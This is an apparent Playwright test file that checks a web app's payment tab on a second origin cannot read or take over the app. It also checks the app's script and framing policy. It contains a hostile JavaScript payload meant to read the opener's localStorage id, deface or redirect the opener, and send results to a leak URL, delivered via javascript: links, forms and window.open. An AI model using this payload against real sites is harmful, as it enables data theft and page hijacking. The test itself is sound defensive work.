// The web build's payment window with the payment provider on a second origin, what pages shown
// in it can do to the app (nothing), and the app page's own security policy.
import type { Page, Route } from '@playwright/test';
import { expect, test, type ServiceClient } from './fixtures';
import { HomePage } from './pages/home';
import { PaymentBrowser } from './pages/order';

/**
 * Costs 180 ₽, the sum the payment page is expected to show.
 */
const CROISSANT = 2;
/**
 * Provider pages share the service's port under this host name. An origin includes the host, so a
 * different name is enough for the browser to keep the two apart.
 */
const PROVIDER = 'localhost';
/**
 * The localStorage entry where the app keeps its device id; the payload tries to read it from the
 * payment tab.
 */
const UUID_KEY = 'app.device-uuid';

/** Loads the app and marks its page, a mark that survives only while the page is never replaced. */
async function markedHome(page: Page): Promise<HomePage> {
  const home = await HomePage.load(page, { at: '09:00' });
  await page.evaluate(() => ((window as { appAlive?: boolean }).appAlive = true));
  return home;
}

/** An online order with the provider on its own origin; its payment tab open. */
async function payOnline(page: Page, service: ServiceClient) {
  // Set before the order is sent, so that the payment tab opens at the provider's host.
  await service.provider(PROVIDER);
  const home = await markedHome(page);
  await home.sendOrder(CROISSANT, 'Онлайн картой');
  const browser = await PaymentBrowser.opened(page);
  return { browser, banner: home.orderBanner };
}

/**
 * The mark catches a page that was reloaded at the same address, which the URL comparison alone
 * would miss. The last check looks for the text the payload tries to write into the app's body.
 */
async function appUntouched(page: Page, appUrl: string) {
  expect(page.url()).toBe(appUrl);
  expect(await page.evaluate(() => (window as { appAlive?: boolean }).appAlive)).toBe(true);
  await expect(new HomePage(page).root).toBeVisible();
  await expect(page.locator('body')).not.toContainText('захвачено');
}

test('a provider on another origin: paying there closes the tab and the banner shows the paid order', async ({
  page,
  service,
}, info) => {
  const { browser, banner } = await payOnline(page, service);
  const { port } = new URL(service.url);
  expect(browser.address()).toMatch(
    new RegExp(`^http://${PROVIDER}:${port}/payment/[0-9a-f]{32}$`),
  );
  await expect(browser.content.locator('.sum')).toHaveText('180 ₽');
  await page.screenshot({ path: info.outputPath('payment-panel.png') });
  // Without exact, a role name matches as a substring, so a button with a longer label could match
  // too.
  await browser.content.getByRole('button', { name: 'Оплатить', exact: true }).click();
  await browser.expectClosed();
  await expect(banner).toHaveText('Заказ №1001 принят');
});

test('coming back from a provider page the app cannot read refreshes the banner; a tab closed meanwhile closes the panel', async ({
  page,
  service,
}) => {
  const { browser, banner } = await payOnline(page, service);
  // Establishes that no banner exists before payment, so its later appearance comes from the
  // return to the app.
  await expect(banner).toHaveCount(0);
  // Paid at the provider, which never sends the customer back to the result page.
  await service.orderStatus(1);
  // Dispatched by hand to stand for the customer leaving the app's window and coming back, which
  // is the app's cue to refresh when it cannot read the provider's page.
  await page.evaluate(() => window.dispatchEvent(new Event('blur')));
  await page.evaluate(() => window.dispatchEvent(new Event('focus')));
  await expect(banner).toHaveText('Заказ №1001 принят');
  // Payment alone does not dismiss the panel here: the provider's tab is still open.
  await expect(browser.root).toBeVisible();

  await browser.content.close();
  // The app's handle may learn of the closing a moment later: come back until it has.
  await expect(async () => {
    // Each attempt repeats the whole departure and return. The 500 ms limit ends a fruitless
    // attempt early, so toPass can send the events again instead of waiting long on one pair.
    await page.evaluate(() => window.dispatchEvent(new Event('blur')));
    await page.evaluate(() => window.dispatchEvent(new Event('focus')));
    await expect(browser.root).toHaveCount(0, { timeout: 500 });
  }).toPass();
});

// Each hostile page runs the same payload: report what it can read of the app, then try to
// take the app over. LEAK is where the payload reports.
const PAYLOAD = `var out = [];
try { out.push('opener:' + (window.opener === null ? 'none' : 'some')); } catch (e) { out.push('opener:blocked'); }
try { out.push('id:' + window.opener.localStorage.getItem('${UUID_KEY}')); } catch (e) { out.push('id:blocked'); }
try { out.push('own:' + localStorage.getItem('${UUID_KEY}')); } catch (e) { out.push('own:blocked'); }
try { window.opener.document.body.textContent = 'захвачено'; } catch (e) {}
try { window.opener.location = 'about:blank#taken'; } catch (e) {}
fetch(LEAK + '?' + encodeURIComponent(out.join(' ')), { mode: 'no-cors' });`;

/**
 * body receives the report address and returns the markup for the payment page. act supplies the
 * click for pages that need one; without it the page acts on load. Every body defines LEAK ahead
 * of the payload, which reads it when sending its report.
 */
const HOSTILE: {
  name: string;
  body: (leak: string) => string;
  act?: (tab: Page) => Promise<void>;
}[] = [
  {
    name: 'sets top.location on load',
    // The report is sent first and the navigation follows 50 ms later, since leaving the page at
    // once could cancel the request.
    body: (leak) =>
      `<script>var LEAK = '${leak}'; ${PAYLOAD}
        setTimeout(function () { top.location = 'about:blank#taken'; }, 50);</script>`,
  },
  {
    name: 'follows a javascript: link',
    // Percent-encoding removes the double quotes and line breaks that would otherwise end the
    // attribute or alter the script. The browser decodes a javascript: address before running it.
    body: (leak) =>
      `<a id="go" href="javascript:var LEAK = '${leak}'; ${encodeURIComponent(PAYLOAD)}">Оплатить</a>`,
    act: (tab) => tab.click('#go'),
  },
  {
    // Into its top window: with a frame, that was the app's.
    name: "runs window.open('javascript:…', '_top')",
    // JSON.stringify turns the encoded payload into a quoted string literal, which the page's
    // script joins to the LEAK assignment when the button is clicked.
    body: (leak) =>
      `<button id="go">Оплатить</button><script>
        document.getElementById('go').onclick = function () {
          window.open("javascript:var LEAK = '${leak}'; " + ${JSON.stringify(encodeURIComponent(PAYLOAD))}, '_top');
        };</script>`,
    act: (tab) => tab.click('#go'),
  },
  {
    name: 'posts a form to javascript:',
    // The payload sits in a double-quoted attribute, so it is encoded as for the link; the button
    // submits the form and so navigates to it.
    body: (leak) =>
      `<form action="javascript:var LEAK = '${leak}'; ${encodeURIComponent(PAYLOAD)}">
          <button id="go">Оплатить</button></form>`,
    act: (tab) => tab.click('#go'),
  },
];

test.describe('a page in the payment window cannot reach the app', () => {
  for (const c of HOSTILE) {
    test(`a page that ${c.name}`, async ({ page, service, context }) => {
      const { port } = new URL(service.url);
      const leak = `http://${PROVIDER}:${port}/leak`;
      const leaks: string[] = [];
      // Routed on the context because the request comes from the payment tab, not from the app's
      // page. Dropping the leading '?' and decoding restores the text the payload joined with
      // spaces.
      await context.route(`${leak}?*`, async (route: Route) => {
        leaks.push(decodeURIComponent(new URL(route.request().url()).search.slice(1)));
        await route.fulfill({ status: 204 });
      });
      // Replaces the provider's payment page at its usual address. It must be registered before
      // payOnline, which opens that address.
      await context.route(new RegExp(`^http://${PROVIDER}:${port}/payment/[0-9a-f]{32}$`), (r) =>
        r.fulfill({
          contentType: 'text/html; charset=utf-8',
          body: `<!doctype html><html><body><h1>Оплата</h1>${c.body(leak)}</body></html>`,
        }),
      );
      const { browser } = await payOnline(page, service);
      const appUrl = page.url();
      // Reading the id from the app first proves that there is something to find; otherwise a null
      // or blocked result would mean little.
      const deviceId = await page.evaluate((k) => localStorage.getItem(k), UUID_KEY);
      expect(deviceId).toMatch(/^[0-9a-f-]{36}$/);
      await c.act?.(browser.content);

      // Reports arrive asynchronously, and the loop below would pass on an empty list, so at least
      // one is awaited.
      await expect.poll(() => leaks.length).toBeGreaterThan(0);
      for (const l of leaks) {
        // A null opener gives 'opener:none', and reaching through that null throws, giving
        // 'id:blocked'. The payload's own storage can be read, but it belongs to the provider's
        // origin and lacks the key, hence 'own:null'.
        expect(l).toMatch(/^opener:none id:blocked own:null$/);
        expect(l).not.toContain(deviceId);
      }
      // Leaves time for the delayed navigation to take effect before the app is examined.
      await page.waitForTimeout(300);
      await appUntouched(page, appUrl);
    });
  }
});

test.describe('the app page', () => {
  test('carries a policy that refuses inline script', async ({ page }) => {
    const response = await page.goto('/');
    // A missing header becomes an empty string, so the first toContain below fails.
    const header = response?.headers()['content-security-policy'] ?? '';
    // The semicolon belongs to the check: it shows that 'self' is the last source in the
    // directive, with nothing such as 'unsafe-inline' after it.
    expect(header).toContain("script-src 'self';");
    expect(header).not.toContain('unsafe-eval');
    expect(header).toContain("object-src 'none'");
    expect(header).toContain("frame-ancestors 'none'");
    await markedHome(page);

    // The promise settles only on a violation event, so a policy that let the script through would
    // end in a timeout. Resolving from setTimeout reads the flag after the insertion has finished.
    const outcome = await page.evaluate(
      () =>
        new Promise<{ violated: string; ran: boolean }>((resolve) => {
          const w = window as { inlineRan?: boolean };
          document.addEventListener(
            'securitypolicyviolation',
            (e) =>
              setTimeout(() =>
                resolve({ violated: e.violatedDirective, ran: w.inlineRan === true }),
              ),
            { once: true },
          );
          // The text is set before the element is appended, because an inline script is run, or
          // refused, at the moment of insertion.
          const s = document.createElement('script');
          s.textContent = 'window.inlineRan = true';
          document.head.append(s);
        }),
    );
    // The browser reports the specific directive for script elements even though the policy states
    // only script-src, which it falls back to.
    expect(outcome).toEqual({ violated: 'script-src-elem', ran: false });
  });

  test('cannot be framed by another origin', async ({ page, service, context }) => {
    const { port } = new URL(service.url);
    const foreign = `http://${PROVIDER}:${port}/framer`;
    await context.route(foreign, (r) =>
      r.fulfill({
        contentType: 'text/html',
        body: `<iframe src="${service.url}" width="390" height="600"></iframe>`,
      }),
    );
    await page.goto(foreign);
    // The expected result is an absence, which cannot be awaited, so the frame gets a fixed second
    // in which it could have loaded.
    await page.waitForTimeout(1000);
    // A refused frame still exists in the page, so it has to be found first; the proof is that the
    // app's #screen is not inside it.
    const inner = page.frames().find((f) => f !== page.mainFrame());
    expect(inner).toBeDefined();
    expect(await inner?.locator('#screen').count()).toBe(0);
  });
});
